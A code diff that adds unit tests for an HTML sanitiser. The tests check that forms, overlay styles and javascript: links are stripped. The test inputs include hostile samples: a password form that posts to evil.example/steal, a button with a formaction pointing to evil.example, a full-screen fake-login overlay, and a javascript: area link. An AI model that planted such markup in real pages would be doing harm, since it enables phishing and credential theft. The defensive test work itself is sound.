@@ -102,6 +102,102 @@ describe('HtmlUtil.sanitize', () => {
     expect(HtmlUtil.sanitize(html)).toBe(clean);
   });
 
+  it.each([
+    [
+      'a form that asks for a password and posts it away',
+      '<form action="https://evil.example/steal" method="post"><p>请输入密码</p>' +
+        '<input type="password" name="pw"><button type="submit">登录</button></form>',
+      '<p>请输入密码</p>登录',
+    ],
+    [
+      'a list field with its options',
+      '<p>选</p><select name="c"><option>A</option><optgroup><option>B</option></optgroup></select>',
+      '<p>选</p>',
+    ],
+    ['a text box', '<textarea name="t">写在这里</textarea><p>a</p>', '<p>a</p>'],
+    [
+      'fields outside a form',
+      '<label>姓名<input name="n"></label><fieldset><legend>组</legend>内容</fieldset>',
+      '姓名组内容',
+    ],
+    [
+      'a button that posts elsewhere',
+      '<p><button formaction="https://evil.example">点击</button></p>',
+      '<p>点击</p>',
+    ],
+    [
+      'a list of suggestions and an output',
+      '<datalist id="d"><option value="x"></option></datalist><output>5</output>',
+      '5',
+    ],
+  ])('removes %s, keeping its texts', (_, html, clean) => {
+    expect(HtmlUtil.sanitize(html)).toBe(clean);
+  });
+
+  /** The inline style of the sanitised body's first element. */
+  function styleOf(clean: string): CSSStyleDeclaration {
+    const box = document.createElement('div');
+    box.innerHTML = clean;
+    return (box.firstElementChild as HTMLElement).style;
+  }
+
+  it.each<[string, string, Record<string, string>]>([
+    [
+      'a fixed overlay over the whole app',
+      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background-color:#fff;color:red">假冒登录</div>',
+      { width: '100%', height: '100%', 'background-color': 'rgb(255, 255, 255)', color: 'red' },
+    ],
+    [
+      'absolute, in capitals and important',
+      '<p style="POSITION: Absolute !important; color: red">a</p>',
+      { color: 'red' },
+    ],
+    ['sticky', '<p style="position:sticky;font-size:14px">a</p>', { 'font-size': '14px' }],
+    ['a comment inside the value', '<p style="position:/**/fixed;color:blue">a</p>', { color: 'blue' }],
+    [
+      'a stacking order alone',
+      '<p style="z-index:2147483647;text-align:center">a</p>',
+      { 'text-align': 'center' },
+    ],
+    ['a position taken from a variable', '<p style="position:var(--p);color:blue">a</p>', { color: 'blue' }],
+  ])("keeps %s inside the body's box and the harmless styles", (_, html, kept) => {
+    const style = styleOf(HtmlUtil.sanitize(html));
+    expect(style.getPropertyValue('position')).toBe('');
+    expect(style.getPropertyValue('z-index')).toBe('');
+    for (const [property, value] of Object.entries(kept))
+      expect(style.getPropertyValue(property)).toBe(value);
+  });
+
+  it('keeps styles that stay in the box as they were written, relative positions included', () => {
+    for (const html of [
+      '<p style="position:relative;color:red">a</p>',
+      '<p style="text-align:center;font-weight:bold">a</p>',
+    ])
+      expect(HtmlUtil.sanitize(html)).toBe(html);
+    expect(HtmlUtil.sanitize('<p style="position:fixed">a</p>')).toBe('<p>a</p>');
+  });
+
+  it.each([
+    [
+      'a javascript: area',
+      '<map name="m"><area href="javascript:alert(1)" alt="x"></map>',
+      '<map name="m"><area alt="x"></map>',
+    ],
+    ['a relative area', '<area href="/logout" alt="x">', '<area alt="x">'],
+    [
+      'a phone area',
+      '<area href="tel:4001234567" target="_top" alt="x">',
+      '<area href="tel:4001234567" alt="x">',
+    ],
+    [
+      'a web area',
+      '<area href="https://news.example/1" target="_self" alt="x">',
+      '<area href="https://news.example/1" alt="x" target="_blank" rel="noopener noreferrer">',
+    ],
+  ])('treats %s as a link', (_, html, clean) => {
+    expect(HtmlUtil.sanitize(html)).toBe(clean);
+  });
+
   it('keeps phone links and opens web links beside the app', () => {
     expect(HtmlUtil.sanitize('<a href="tel:4001234567">拨打</a>')).toBe('<a href="tel:4001234567">拨打</a>');
     expect(HtmlUtil.sanitize('<a href="https://news.example/1" target="_self">看</a>')).toBe(
